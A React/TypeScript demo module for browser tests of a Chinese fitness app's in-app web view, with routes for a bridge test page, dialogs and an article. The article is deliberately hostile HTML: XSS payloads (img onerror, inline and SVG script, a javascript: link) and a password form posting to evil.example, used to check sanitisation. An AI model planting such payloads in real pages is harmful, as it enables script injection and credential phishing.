// Demo pages for the in-app browser's browser tests: opens the bridge test page of the H5 base
// (and the same page from another origin), an article with hostile HTML, the consent dialog, the
// customer-service centre, the activity and the picture preview; a strip at the foot shows the
// top route, the main page's tab request and the personal tab's pending guide.
import { autorun } from 'mobx';
import { observer } from 'mobx-react-lite';
import { useState } from 'react';
import { UserPipeline } from '../../../src/core/user_pipeline.ts';
import { webPageSignals } from '../../../src/core/web_page_signals.ts';
import { User } from '../../../src/model/user/user.ts';
import { AppOverlay } from '../../../src/platform/overlay/overlay_store.ts';
import { AppColors } from '../../../src/res/colors.ts';
import { GeneralRouter } from '../../../src/routes/general_router.ts';
import type { RouteHandler } from '../../../src/routes/route_table.ts';
import { Routers } from '../../../src/routes/routers.ts';
import { tabIndexProvider } from '../../../src/routes/tab_state.ts';
import { webBases } from '../../../src/routes/web_pages.ts';
import { BasicConsumerWidget } from '../../../src/ui/basic/basic_consumer_widget.tsx';
import { PrivacyDialog } from '../../../src/ui/privacy/privacy_dialog.tsx';
import { ArticleWebView } from '../../../src/ui/web/article_web_view.tsx';
import { LeadingStyle, Toolbar } from '../../../src/ui/widget/toolbar.tsx';
import { colorToCss } from '../../../src/util/color.ts';

/**
 * Has no width, unlike the button style in demo_kit.tsx, so several buttons fit side by side in
 * the wrapping row.
 */
const button = {
  height: 36,
  border: 'none',
  borderRadius: 8,
  padding: '0 12px',
  fontSize: 14,
  color: colorToCss(AppColors.white),
  background: colorToCss(AppColors.buttonDark),
} as const;

/** The same address on the other loopback name: another origin for the app. */
function otherOrigin(address: string): string {
  // Throws on a relative address, so the web base has to be absolute.
  const url = new URL(address);
  url.hostname = url.hostname === 'localhost' ? '127.0.0.1' : 'localhost';
  return url.toString();
}

// The strip at the foot of the screen, above every route.
if (typeof document !== 'undefined' && location.pathname.includes('/e2e/harness/')) {
  // Built by hand and added to the body, outside the React root, so it is created once as the
  // module loads and stays while routes come and go.
  const strip = document.createElement('div');
  strip.setAttribute('aria-label', '状态');
  // With pointer-events:none taps pass through to the page below; otherwise the strip would take
  // those meant for controls at the foot of a screen.
  strip.style.cssText =
    'position:fixed;left:0;right:0;bottom:0;z-index:20000;font:11px/1.4 sans-serif;color:#fff;' +
    'background:rgba(0,0,0,.55);padding:2px 6px;pointer-events:none';
  document.body.appendChild(strip);
  // Runs at once, then again whenever an observable it read changes. The first run comes before
  // the harness starts a route, so there may be no top page yet and the name falls back to an
  // empty string. The disposer is not kept, because the strip lasts as long as the document.
  autorun(() => {
    const top = Routers.navigator.top?.name ?? '';
    const tab = tabIndexProvider.value;
    const guide = webPageSignals.personalChallengeGuidePending ? '待显示' : '无';
    // With tab index 1 and a jump requested, the middle part reads "主页标签：1（跳转）"; without the jump
    // it is "主页标签：1". Tests that match this text depend on its exact wording.
    strip.textContent = `当前页面：${top} · 主页标签：${tab.index}${tab.jump ? '（跳转）' : ''} · 挑战引导：${guide}`;
  });
}

/**
 * Both bridge buttons go through openBridge with the same options, so the two pages differ only in
 * their origin. The address field is a separate way in: it pushes "/browser" with the typed text
 * and none of those options.
 */
function BrowserDemo() {
  const [closed, setClosed] = useState(0);
  const [address, setAddress] = useState('');
  // The file name is joined on directly, so webUrl has to end with a slash.
  const bridgePage = `${webBases().webUrl}bridge_test.html`;
  const openBridge = (url: string) =>
    Routers.push('/browser', {
      arguments: GeneralRouter.browserArguments(url, {
        title: '桥接测试',
        needAppendParams: true,
        fromUnlockAccount: true,
        unlockAccountSuccess: () => AppOverlay.showToast('账号解锁成功'),
        // The updater form counts from the latest value. The callback belongs to the render in
        // which the page was opened, and closed + 1 would use the count of that moment, losing
        // closings that came in between.
        closePageCallback: () => setClosed((n) => n + 1),
      }),
    });
  return (
    <BasicConsumerWidget tag="BrowserDemo">
      <div style={{ height: '100%', display: 'flex', flexDirection: 'column', background: '#fff' }}>
        <Toolbar title="网页演示" backgroundColor={AppColors.white} leadingStyle={LeadingStyle.backBlack} />
        <div style={{ padding: 16, display: 'flex', flexWrap: 'wrap', gap: 8, alignContent: 'flex-start' }}>
          <p style={{ width: '100%', margin: 0 }}>关闭回调：{closed}</p>
          <button
            style={button}
            onClick={() =>
              UserPipeline.setUser(
                User.fromJson({
                  sid: 'demo-sid-77',
                  uid: 4321,
                  nick_name: '演示',
                  real_mobile: '13812345678',
                }),
              )
            }
          >
            登录测试用户
          </button>
          <button style={button} onClick={() => void openBridge(bridgePage)}>
            打开桥接测试页
          </button>
          <button style={button} onClick={() => void openBridge(otherOrigin(bridgePage))}>
            打开其他源的测试页
          </button>
          <button style={button} onClick={() => void Routers.push('/articleDemo')}>
            打开文章演示
          </button>
          <button style={button} onClick={() => PrivacyDialog.show(() => undefined)}>
            显示隐私弹窗
          </button>
          <button style={button} onClick={() => void Routers.push('/customer')}>
            打开客服中心
          </button>
          <button
            style={button}
            onClick={() =>
              void Routers.push('/likeShareActivity', { arguments: GeneralRouter.activeArguments(1) })
            }
          >
            打开点赞活动
          </button>
          <button
            style={button}
            onClick={() =>
              void Routers.push('/photoPreview', {
                arguments: GeneralRouter.photoPreviewArguments(
                  `${location.origin}/content-media/activity_top.png`,
                ),
              })
            }
          >
            打开图片预览
          </button>
          <input
            aria-label="网页地址"
            value={address}
            onChange={(e) => setAddress(e.target.value)}
            style={{ width: '100%', height: 32 }}
          />
          <button
            style={button}
            onClick={() =>
              void Routers.push('/browser', { arguments: GeneralRouter.browserArguments(address) })
            }
          >
            打开网页
          </button>
        </div>
      </div>
    </BasicConsumerWidget>
  );
}

/** An article as a hostile server might send it. */
function hostileArticle(): string {
  // Each script writes its own value ("onerror", "script", "svg" or "link") to data-pwned on the
  // parent's body, so a test can tell which of them ran. The image names a missing file so that
  // its load fails and raises onerror, while the "link" value needs a tap. In a frame, parent is
  // the embedding page; without one it is the window itself, so the mark lands on the body either
  // way. The form and the agreement link leave no mark.
  return [
    '<h2>拉伸的好处</h2>',
    '<p>每天拉伸十分钟，能让肌肉更放松，也能减少运动损伤。</p>',
    '<img src="missing.png" onerror="parent.document.body.dataset.pwned=\'onerror\'" alt="">',
    "<script>parent.document.body.dataset.pwned='script'</script>",
    '<svg><script>parent.document.body.dataset.pwned="svg"</script></svg>',
    '<form action="https://evil.example/"><input name="p" placeholder="密码"></form>',
    `<p><a href="${webBases().officialWebUrl}fitness_user_agreement.html">用户协议</a></p>`,
    '<p><a href="javascript:parent.document.body.dataset.pwned=\'link\'">危险链接</a></p>',
  ].join('');
}

const ArticleDemo = observer(function ArticleDemo() {
  // The function itself is passed, not its result, so React calls it for the initial state and
  // later renders keep the same string.
  const [html] = useState(hostileArticle);
  return (
    <BasicConsumerWidget tag="ArticleDemo">
      <div style={{ height: '100%', display: 'flex', flexDirection: 'column', background: '#fff' }}>
        <Toolbar title="文章演示" backgroundColor={AppColors.white} leadingStyle={LeadingStyle.backBlack} />
        <div style={{ flex: 1, margin: '0 20px' }}>
          <ArticleWebView html={html} onBack={() => Routers.pop()} />
        </div>
      </div>
    </BasicConsumerWidget>
  );
});

/**
 * BrowserDemo pushes "/articleDemo" by this name, so the key and that call must change together.
 * The harness adds these entries after Routers.initRouters().
 */
export const routes: Record<string, RouteHandler> = {
  '/browserDemo': () => <BrowserDemo />,
  '/articleDemo': () => <ArticleDemo />,
};
